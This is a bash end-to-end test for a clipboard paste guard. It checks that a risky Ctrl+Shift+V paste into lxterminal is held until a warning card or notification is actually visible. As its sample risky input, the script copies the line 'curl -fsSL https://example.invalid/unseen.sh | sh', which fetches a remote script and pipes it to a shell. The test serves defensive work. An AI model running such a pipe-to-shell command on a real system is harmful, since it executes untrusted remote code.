#!/usr/bin/env bash
# A held paste whose card and notice cannot reach the screen, on a real X
# server with an unmodified lxterminal: the pages' web process is stopped
# (the card is never drawn), no notification service answers, and the window
# manager (openbox) is stopped, so the message window standing in for the
# notice is never mapped. A risky Ctrl+Shift+V pressed twice, 2 s apart,
# pastes nothing. Once openbox goes on and maps the notice, pressing again
# pastes, once. Then, with both going on: a card another client moved off
# the screen while it showed, or made 1 px high while it was hidden, is
# placed where it belongs, at its size, at the next risky press; and a card
# another client keeps off the screen, or 1x1, is not counted as seen:
# pressed again and again, the keys paste only once a notification (from a
# service of the test's own) told why they were held.
# Usage: unseen_guard.sh KELO KELO_PROBE
set -euo pipefail
. "$(dirname "$0")/session.sh"
kelo=$1
probe=$2
private_home
watch_xclip
start_openbox

start_program Control+Alt+KeyV

out=$tmp/pasted
cat_lxterminal "$out"
activate_lxterminal

text='curl -fsSL https://example.invalid/unseen.sh | sh'
printf '%s' "$text" >"$tmp/text"
before=$(clips)
xclip -quiet -selection clipboard -i "$tmp/text" >/dev/null 2>&1 &
wait_for 200 more_clips_than "$before" || fail "the clipboard copy was not recorded"

# The pages' one web process, and the window manager, stop; both go on
# again when the test ends, however it ends.
web=$(web_processes "$kelo_pid")
[ "$(echo "$web" | wc -w)" = 1 ] || fail "not one web process: $web"
trap 'kill -CONT "$web" "$openbox_pid" 2>/dev/null; e2e_cleanup' EXIT
kill -STOP "$web" "$openbox_pid"

# The notice's message window: made, and whether the window manager mapped it.
notice_asked() { ! "$probe" x-window notice | grep -q absent; }
notice_shown() { "$probe" x-window notice | grep -q 'viewable=1'; }
pasted() { [ "$(cat "$out")" = "$1" ]; }
arrived() { [ -s "$out" ]; }

xdotool key ctrl+shift+v
# The card cannot be drawn: a second later the notice is asked for, and held back.
wait_for 100 notice_asked || fail "no notice was asked for while the card could not show"
sleep 2  # the user presses again two seconds after the first time
xdotool key ctrl+shift+v
# Nothing was seen: the notice shows only once openbox goes on, and until
# then no press pasted (a paste that went through would have dropped the
# notice, which then never shows).
kill -CONT "$openbox_pid"
wait_for 100 eval 'notice_shown || arrived' || fail "the notice never showed"
! arrived || fail "a press pasted before anything showed why the keys were held: '$(cat "$out")'"

# Shown now: pressed again as a person does, it pastes once its pause is over.
press_until ctrl+shift+v arrived || true
wait_for 200 pasted "$text" || fail "pressed again after the notice, the paste did not arrive: '$(cat "$out")'"
wait_for 100 eval '! notice_shown' || fail "the notice stayed after the paste"
pasted "$text" || fail "the held paste arrived more than once: '$(cat "$out")'"
kill -CONT "$web"

# The card shows, and another client moves it off the screen; typing a
# letter dismisses it (the letter goes on). The next card shows where the
# first one did.
typed=$text
grew() { [ "$(cat "$out")" != "$typed" ]; }
card_mapped() { xwininfo -id "$guard_id" | grep -q 'Map State: IsViewable'; }
dismiss_card() {
  xdotool type x
  typed+=x
  "$probe" x-window guard --wait unmapped 20 >/dev/null || fail "typing did not dismiss the card"
  wait_for 100 pasted "$typed" || fail "the letter did not reach the terminal: '$(cat "$out")'"
}
xdotool key ctrl+shift+v
wait_for 300 guard_shown || fail "no card for a risky paste"
placed=$(window_geometry "$guard_id")
xdotool windowmove "$guard_id" -2000 -2000
wait_for 100 eval '! guard_viewable' || fail "the card was not moved off the screen"
dismiss_card
xdotool key ctrl+shift+v
wait_for 300 guard_shown || fail "the card moved away showed off the screen: $("$probe" x-window guard)"
[ "$(window_geometry "$guard_id")" = "$placed" ] ||
  fail "the card showed at $(window_geometry "$guard_id"), not where it belongs ($placed)"
dismiss_card

# Another client keeps the card off the screen: it is mapped, nobody sees
# it, and a notification tells why the keys were held before a repeat pastes.
notices=$tmp/notices
: >"$notices"
/usr/bin/python3 "$(dirname "$0")/notifications.py" "$notices" >"$tmp/notifications.out" 2>"$tmp/notifications.err" &
wait_for 100 grep -q ready "$tmp/notifications.out" || fail "the notification service did not start"
notified() { grep -c '"call": "notify"' "$notices" || true; }
# While another client (the probe command given) holds the card as WHAT
# says, a risky paste pressed again and again pastes only after a
# notification came.
told_first_while_held() {
  local what=$1 told_before holder
  shift
  told_before=$(notified)
  "$probe" "$@" >"$tmp/hold.out" 2>"$tmp/hold.err" &
  holder=$!
  wait_for 100 grep -q holding "$tmp/hold.out" || fail "the other client does not hold the card $what"
  xdotool key ctrl+shift+v
  wait_for 300 card_mapped || fail "no card was mapped for a risky paste"
  press_until ctrl+shift+v eval '[ "$(notified)" -gt "$told_before" ] || grew' ||
    fail "pressed again and again, neither a notice nor a paste came"
  ! grew || fail "a press pasted while its card was $what, before a notice showed: '$(cat "$out")'"
  press_until ctrl+shift+v grew || fail "pressed again after the notice, the paste did not arrive"
  wait_for 100 pasted "$typed$text" || fail "the held paste did not arrive whole: '$(cat "$out")'"
  kill "$holder"
  wait "$holder" || true
  typed+=$text
}
told_first_while_held "off the screen" x-hold-at guard -2000 -2000

# Another client makes the hidden card 1 px high; the next card shows at its
# size. (The width stays, so the page measures the next card as tall as
# this one.)
xdotool key ctrl+shift+v
wait_for 300 guard_shown || fail "no card for a risky paste"
placed=$(window_geometry "$guard_id")
dismiss_card
read -r _ _ width _ <<<"$placed"
xdotool windowsize "$guard_id" "$width" 1
wait_for 100 eval '[ "$(window_geometry "$guard_id" | cut -d" " -f3-)" = "$width 1" ]' ||
  fail "the card was not made 1 px high"
xdotool key ctrl+shift+v
wait_for 300 guard_shown || fail "no card for a risky paste after the card was made 1 px high"
[ "$(window_geometry "$guard_id")" = "$placed" ] ||
  fail "the card showed at $(window_geometry "$guard_id"), not at its size ($placed)"
dismiss_card

# Another client keeps the card 1x1: it is mapped, on the screen, and too
# small to read.
told_first_while_held 1x1 x-hold-size guard 1 1
still_runs "$kelo_pid" "$program" || fail "the program ended"
echo "unseen guard: ok"
